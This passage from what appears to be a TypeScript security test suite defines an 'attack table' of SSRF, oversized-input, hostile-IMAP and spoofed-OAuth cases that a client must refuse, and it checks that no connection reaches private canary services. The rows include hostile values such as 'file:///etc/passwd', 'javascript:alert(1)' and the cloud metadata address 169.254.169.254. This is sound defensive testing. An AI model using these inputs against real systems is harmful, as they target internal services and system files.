  ...['::ffff:0:127.0.0.1', '::ffff:0:a9fe:a9fe', '2001:0:4136:e378:8000:63bf:3fff:fdd2', '2001:db8::1', '100::1'].map((address) => ({
    kind: 'address',
    label: `the reserved IPv6 address ${address}`,
    attempt: () => validateArticleUrl(`https://[${address}]/`),
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...['192.0.0.8', '192.0.2.10', '198.51.100.1', '203.0.113.5'].map((address) => ({
    kind: 'address',
    label: `a name answering the reserved address ${address}`,
    attempt: () => validateArticleUrl('https://site.example/', { resolve: resolverOf({ 'site.example': [{ address, family: 4 }] }) }),
    refusal: ADDRESS_NOT_REACHABLE,
  })),
  ...(
    [
      ['a history filter of 50 MB', 'history:list', ['q'.repeat(50_000_000)]],
      ['a related-terms query of 5 MiB', 'search:related-terms', ['q'.repeat(5 * 1024 * 1024)]],
      ['a collection item of 5 MiB', 'collections:add', ['00000000-0000-4000-8000-000000000000', { id: 'x', blob: 'b'.repeat(5 * 1024 * 1024) }]],
      ['a history entry of 17 million characters', 'history:add', [{ query: 'q', mode: 'normal', resultCount: 0, cachedRun: 'r'.repeat(17_000_000) }]],
      ['a document of 129 MiB', 'resources:add', [{ id: '00000000-0000-4000-8000-000000000000', name: 'n', chunks: ['c'.repeat(129 * 1024 * 1024)] }]],
    ] as Array<[string, string, unknown[]]>
  ).map(([label, channel, args]) => ({ kind: 'bridge call', label: `${label} on "${channel}"`, attempt: () => pageCall(channel, args), refusal: CALL_TOO_LARGE })),
  ...['javascript:alert(1)', 'file:///etc/passwd', 'http://search.example.org/'].map((searchUrl) => ({
    kind: 'file',
    label: `an imported source file whose search address is ${searchUrl}`,
    attempt: () => parsePortableSearchEngine(portableWith(searchUrl)),
    refusal: SEARCH_URL_NOT_HTTPS,
  })),
];

// --- mail servers ----------------------------------------------------------------

/** One search, or one read of UID 1, against a scripted IMAP server that answers as the row says. */
async function againstImapServer(call: 'search' | 'read', script: SearchScript): Promise<unknown> {
  const okay: SearchScript = (tag) => [`${tag} OK done`];
  const peer = await (call === 'search' ? startScriptedImapServer(script) : startScriptedImapServer(okay, { fetch: script }));
  const source = {
    protocol: 'imap' as const,
    authMode: 'credentials' as const,
    imapConfig: { host: '127.0.0.1', port: peer.port, tlsMode: 'implicit' as const, mailbox: 'INBOX' },
  };
  const secrets = { username: 'jeanne', password: 'secret' };
  const options = { tls: { ca: peer.cert } };
  try {
    return await (call === 'search'
      ? searchImap(source, secrets, 'rapport', 0, 24, undefined, options)
      : readImapEmail(source, secrets, 'INBOX', 1, undefined, options));
  } finally {
    await peer.close();
  }
}

const streamedLiteral = (size: string): SearchScript => () => ({ head: `* 1 FETCH (UID 1 BODY[] {${size}}\r\n`, chunk: 'a'.repeat(256 * 1024) });

const mailRows: AttackRow[] = [
  ...(
    [
      ['search', 'a literal of 999,999,999 bytes streamed at speed', streamedLiteral('999999999')],
      ['read', 'a literal of 999,999,999 bytes streamed at speed', streamedLiteral('999999999')],
      ['search', 'a literal size of 30 digits', streamedLiteral('9'.repeat(30))],
      ['search', 'a line that never ends', () => ({ head: '* OK ', chunk: 'a'.repeat(256 * 1024) })],
      ['search', 'replies of 1 MB each, without end', () => ({ head: '', chunk: `* 1 FETCH (UID 1 BODY[] {1000000}\r\n${'a'.repeat(1_000_000)})\r\n` })],
    ] as Array<['search' | 'read', string, SearchScript]>
  ).map(([call, label, script]) => ({
    kind: 'IMAP',
    label: `a server answering a ${call} with ${label}`,
    attempt: () => againstImapServer(call, script),
    refusal: exactly(IMAP_REPLY_TOO_LARGE),
  })),
];

// --- MCP sign-in -----------------------------------------------------------------

/**
 * Listeners that stand for local services an authorisation server's metadata
 * may name: none of them may ever see a connection. 127.0.0.2 is private here,
 * unlike for the plain sources' seam: the sign-in's pool excepts 127.0.0.1 alone,
 * where the MCP server and its own authorisation service listen.
 */
const canaries: Record<'httpV4' | 'httpsV4' | 'httpsV6' | 'httpLocal', LoopbackServer> = {} as never;

beforeAll(async () => {
  const answer = (_request: unknown, response: ServerResponse) => response.writeHead(200, { 'content-type': 'application/json' }).end('{}');
  canaries.httpV4 = await startLoopbackServer(answer, { host: '127.0.0.2' });
  canaries.httpsV4 = await startLoopbackServer(answer, { tls: certificate, host: '127.0.0.2' });
  canaries.httpsV6 = await startLoopbackServer(answer, { tls: certificate, host: '::1' });
  canaries.httpLocal = await startLoopbackServer(answer);
});

afterAll(async () => {
  await Promise.all(Object.values(canaries).map((canary) => canary?.close()));
});

type SignInStep = 'resource metadata' | 'registration' | 'token exchange';

/** A name the sign-in's resolver answers with the IPv6 loopback. */
const LOOPBACK_NAME = 'loopback.test';

/** Where a hostile service sends the step's request instead of its own address. */
function spoiled(step: SignInStep, target: () => string): OAuthPeerOptions {
  switch (step) {
    case 'resource metadata':
      return { authorizationServers: () => [target()] };
    case 'registration':
      return { endpoints: () => ({ registration_endpoint: `${target()}register` }) };
    case 'token exchange':
      return { endpoints: () => ({ token_endpoint: `${target()}token` }) };
  }
}

/** One sign-in against an MCP server whose authorisation service answers as `options` say. */
async function signInAgainst(options: OAuthPeerOptions, reachesExchange: boolean): Promise<unknown> {
  const peer = await startOAuthPeer(certificate, options);
  const browser = new Agent({ connect: { ca: certificate.cert } });
  const signInPool = pool({ resolve: resolverOf({ ...privateNames, [LOOPBACK_NAME]: [{ address: '::1', family: 6 }] }), allowedAddresses: ['127.0.0.1'] });
  try {
    const source = { protocol: 'mcp' as const, authMode: 'oauth' as const, mcpConfig: { endpoint: peer.endpoint } };
    return await authorizeMcpServer(source, async (address) => void (await followAsBrowser(address, browser)), {
      dispatcher: trusting,
      publicDispatcher: signInPool,
    });
  } finally {
    // A refused exchange must come after the user's authorisation, which issued the code it would carry.
    const reached = !reachesExchange || (peer.authorizations.length === 1 && peer.registrations.length === 1);
    await Promise.all([peer.close(), browser.close()]);
    if (!reached) throw new Error('the sign-in never reached the token exchange');
  }
}

const signInTargets: Array<[string, () => string, string]> = [
  ['plain HTTP on 127.0.0.2', () => `${canaries.httpV4.origin}/`, MCP_TEXTS.authorizationNotHttps],
  ['HTTPS on 127.0.0.2', () => `${canaries.httpsV4.origin}/`, MCP_TEXTS.authorizationNotPublic],
  ['the IPv6 loopback', () => `${canaries.httpsV6.origin}/`, MCP_TEXTS.authorizationNotPublic],
  ['a name on the IPv6 loopback', () => `https://${LOOPBACK_NAME}:${canaries.httpsV6.port}/`, MCP_TEXTS.authorizationNotPublic],
  ['plain HTTP on another port of 127.0.0.1', () => `${canaries.httpLocal.origin}/`, MCP_TEXTS.authorizationNotHttps],
  ['the cloud metadata address', () => 'https://169.254.169.254/', MCP_TEXTS.authorizationNotPublic],
  ['a name on the private network', () => 'https://intranet.test/', MCP_TEXTS.authorizationNotPublic],
  ...rangeTargets.map(([label, target]): [string, () => string, string] => [label, target, MCP_TEXTS.authorizationNotPublic]),
];

const signInRows: AttackRow[] = [
  ...(['resource metadata', 'registration', 'token exchange'] as const).flatMap((step) =>
    signInTargets.map(([label, target, refusal]) => ({
      kind: 'MCP sign-in',
      label: `an authorisation service naming ${label} for the ${step}`,
      attempt: () => signInAgainst(spoiled(step, target), step === 'token exchange'),
      refusal: exactly(refusal),
    })),
  ),
  {
    kind: 'MCP sign-in',
    label: 'an access token of 10,001 characters',
    attempt: () => signInAgainst({ accessToken: 't'.repeat(10_001) }, true),
    refusal: exactly(OAUTH_TEXTS.tokenTooLong),
  },
];

const attackTable = [...addressRows, ...redirectRows, ...plainSourceRows, ...xmlRows, ...schemaRows, ...bodyRows, ...stallRows, ...mailRows, ...signInRows];

describe(`the attack table (${attackTable.length} rows)`, () => {
  it.each(attackTable.map((row) => [`${row.kind}: ${row.label}`, row] as const))('%s is refused', async (_name, { attempt, refusal }) => {
    await expect((async () => attempt())()).rejects.toThrow(refusal);
  });

  it('still lets a source sit on a local service and follow redirects on its own origin', async () => {
    const local = plainSource(`${redirector.origin}/to?url=${encodeURIComponent('/json')}`);
    const payload = await fetchJson(sourceRequest(local, {}, 'x', { signal: timeout() }), { network: { plainDispatcher: trusting } });
    expect(payload).toEqual({ results: [] });
  });

  // Runs after the table: the private peers would have counted any connection that got through.
  it('let no connection reach the peers that stand for private services, which answer a trusting client', async () => {
    expect(privatePeer.connections()).toBe(0);
    expect(privatePeerV6.connections()).toBe(0);
    expect(privatePeer.requests).toEqual([]);
    expect(privatePeerV6.requests).toEqual([]);
    expect(rangePeers.map((peer) => peer.connections())).toEqual(privateRanges.map(() => 0));
    // Nor the local services that a sign-in's metadata named.
    expect(Object.values(canaries).map((canary) => canary.connections())).toEqual([0, 0, 0, 0]);
    // Nor did a row try an address the stand-in network has no route for.
    expect(testNetwork.unrouted).toEqual([]);
    // Every request of the plain sources that the plain pool carried went to the configured public site,
    expect(new Set(plainAttempts)).toEqual(new Set([PUBLIC_HOST]));
    // and each chain did pass its second public site before the gate stopped it.
    const secondHops = publicSite.requests.filter((request) => request.headers.host?.startsWith(`${OTHER_PUBLIC_HOST}:`));
    expect(secondHops).toHaveLength(privateTargets.length);
    for (const [peer, host] of [
      [privatePeer, '127.0.0.1'],
      [privatePeerV6, '[::1]'],
    ] as const) {
      const response = await fetch(`https://${host}:${peer.port}/`, { signal: timeout(), dispatcher: trusting });
      expect(await response.text()).toBe('private');
      expect(peer.connections()).toBe(1);
      expect(peer.requests).toHaveLength(1);
    }
    // The sign-in's canaries count a client's connection, even one whose TLS goes no further
    // (the certificate does not name 127.0.0.2).
    for (const canary of Object.values(canaries)) {
      await fetch(`${canary.origin}/`, { signal: timeout(), dispatcher: trusting }).then((response) => response.text(), () => undefined);
      expect(canary.connections()).toBe(1);
    }
    // A pool that allows a range's addresses reaches its stand-in, by literal and by name: a gate that let
    // one through would have been counted.
    for (const [at, { literal, name, answer }] of privateRanges.entries()) {
      const host = literal.includes(':') ? `[${literal}]` : literal;
      const open = pool({ resolve: seamResolver, allowedAddresses: [literal, answer.address] });
      for (const url of [`https://${host}:${rangePeers[at].port}/`, `https://${name}:${rangePeers[at].port}/`]) {
        const response = await fetchPublic(url, { signal: timeout(), dispatcher: open });
        expect(await response.text()).toBe('private');
      }
      expect(rangePeers[at].requests).toHaveLength(2);
    }
  });
});
